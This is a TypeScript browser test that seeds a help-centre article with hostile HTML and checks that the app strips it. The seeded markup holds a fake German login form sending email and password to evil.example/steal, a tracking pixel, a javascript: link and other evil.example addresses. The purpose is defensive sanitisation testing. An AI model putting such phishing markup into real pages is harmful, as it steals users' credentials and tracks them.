/*
 * Serves a help centre that holds one article with hostile markup, then walks a touch browser from
 * the garage list through the menu and the helpdesk search to that article. What the article could
 * do shows in three places: the markup the app rendered, the addresses the phone was asked to
 * open, and the requests sent to the hostile host. The server and the browser are shared and start
 * before the test, while the request and error lists belong to the phone that was set up and are
 * checked last, so they cover all the taps.
 */
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { createAreas } from '../../simulator/servers/areas.ts';
import { ARTICLES, COLLECTION_DE } from '../../simulator/servers/helpcentre/articles.ts';
import { createHelpCentreArea } from '../../simulator/servers/helpcentre/index.ts';
import { type RunningServer, startServer } from '../../simulator/servers/server.ts';
import { distDir, launchBrowser, watchErrors } from './support/browser.ts';
import { onScreen, openTypes, screen, tap, titleIcon, waitForApp } from './support/rider.ts';
import type { SimulatedPhone } from '../../simulator/phone/native.ts';
import type { HookWindow } from './support/hook.ts';

type MarkupWindow = HookWindow & { tavrioPhone: SimulatedPhone };

/**
 * Both the article's name and the text by which the search hit is found; the phrase typed into the
 * search is part of it.
 */
const HOSTILE_TITLE = 'Konto erneut bestätigen';
/**
 * The one address that must get through. It is written into the markup and later compared exactly,
 * so the app has to hand it on unchanged.
 */
const HELP_LINK = 'https://www.example.com/hilfe/konto';

/** A help article as someone hostile to the rider could have written it into the help centre. */
const HOSTILE = {
  id: 'hostile-de',
  collectionId: COLLECTION_DE,
  name: HOSTILE_TITLE,
  text: `<p>Deine Sitzung ist abgelaufen. Bitte melde dich erneut an:</p>
<form action="https://evil.example/steal" method="get">
  <input type="text" name="email" placeholder="E-Mail"><input type="password" name="pw" placeholder="Passwort">
  <button type="submit">Anmelden</button>
</form>
<p><img src="https://evil.example/track.png?who=rider" alt="Zähler" width="40" height="40"></p>
<map name="m"><area shape="rect" coords="0,0,200,200" href="https://evil.example/area"></map>
<p style="background-image: url(https://evil.example/bg.png)">Mehr dazu: <a href="${HELP_LINK}" target="_self">Kontohilfe</a>,
<a href="javascript:location.href='https://evil.example/js'">Skript</a> und <a href="//evil.example/x">fremd</a>.</p>`,
};

let server: RunningServer;
let browser: Browser;
beforeAll(async () => {
  // The article joins the regular ones, so the search has to pick it out from among them.
  const help = createHelpCentreArea({ articles: [...ARTICLES, HOSTILE] });
  // Areas are matched by prefix: the stock help centre gives way to the seeded one and the others
  // stay as they are.
  const areas = createAreas().map((area) => (area.prefix === help.prefix ? help : area));
  // Port 0 lets the system pick a free port, so the address is known only from server.url once
  // this has resolved.
  server = await startServer({ port: 0, distDir: distDir(), areas });
  browser = await launchBrowser();
});
afterAll(async () => {
  await browser?.close();
  await server?.close();
});

/** A phone past its first start, on the garage list; every request to the hostile host is recorded and refused. */
async function usedPhone(): Promise<{ page: Page; errors: string[]; hostile: string[] }> {
  const context = await browser.newContext({ locale: 'de-DE', viewport: { width: 1280, height: 960 }, hasTouch: true });
  const hostile: string[] = [];
  // Set on the context before a page exists, so the first load is covered too. The pattern matches
  // anywhere in an address, and the request is noted before it is refused.
  await context.route(/evil\.example/, (route) => {
    hostile.push(route.request().url());
    return route.abort();
  });
  const page = await context.newPage();
  const errors = watchErrors(page);
  await page.goto(`${server.url}/`);
  await waitForApp(page);
  // The flag goes through the running app's own storage helper, so the app has to come up once
  // before the reload can start past the first start.
  await page.evaluate(() =>
    (window as unknown as MarkupWindow).tavrioDebug.LocalStorageHelper.set('mappFirstStartCompleted', true),
  );
  await page.reload();
  await waitForApp(page);
  await onScreen(page, 'viewVehicleList');
  return { page, errors, hostile };
}

/**
 * Gives a snapshot copied out of the page; a later open shows only when this is called again,
 * hence the polling further down.
 */
const opened = (page: Page) => page.evaluate(() => (window as unknown as MarkupWindow).tavrioPhone.opened);

describe('a help article with hostile markup', () => {
  it('shows no form, loads no remote picture, and its links open only in the system browser', async () => {
    const { page, errors, hostile } = await usedPhone();
    // Taken before the first tap and compared at the end, to show that neither a link nor the form
    // led the page elsewhere.
    const appAddress = page.url();
    await tap(titleIcon(page, 'viewVehicleList', 'left'));
    await tap(page.locator('.slideMenu-item', { hasText: 'Hilfe' }));
    await onScreen(page, 'viewMenuHelp');
    await tap(screen(page, 'viewMenuHelp').locator('.tk-mbutton', { hasText: 'Helpdesk' }));
    await onScreen(page, 'viewMenuHelpHelpdeskSearch');
    await tap(page.locator('.helpdeskSearchBar-input'));
    await page.keyboard.type('erneut bestätigen');
    await page.keyboard.press('Enter');
    const hit = page.locator('.helpdeskResult', { hasText: HOSTILE_TITLE });
    await hit.waitFor();
    await tap(hit.locator('.menu-boxText'));
    await onScreen(page, 'viewMenuHelpHelpdeskArticle');
    const article = screen(page, 'viewMenuHelpHelpdeskArticle');
    const text = article.locator('.helpdeskArticle-text');
    await expect.poll(() => text.textContent()).toContain('Bitte melde dich erneut an');

    // the words stay, the form and everything that loads or posts by itself is gone
    expect(await text.locator('form, input, button, textarea, map, area, img, [style]').count()).toBe(0);
    // Catches what the element count can't: a hostile address left in an attribute, such as the
    // href of a link that stays.
    expect(await text.innerHTML()).not.toContain('evil.example');

    // a tap where the form's button stood, and on the script and foreign links, leave the rider in the app
    await tap(text.locator('p').first());
    // The lookup asks for anchors by their words, so the links must still be there as elements
    // even though their hostile addresses are gone.
    for (const name of ['Skript', 'fremd']) await tap(text.locator('a', { hasText: name }));
    expect(await opened(page)).toEqual([]);

    await tap(text.locator('a', { hasText: 'Kontohilfe' }));
    // The whole list is compared, so an entry that arrived late from one of the earlier taps would
    // fail here too.
    await expect.poll(() => opened(page)).toEqual([HELP_LINK]);
    expect(page.url()).toBe(appAddress);
    expect(await openTypes(page)).toContain('viewMenuHelpHelpdeskArticle');
    expect(hostile).toEqual([]);
    expect(errors).toEqual([]);
  });
});
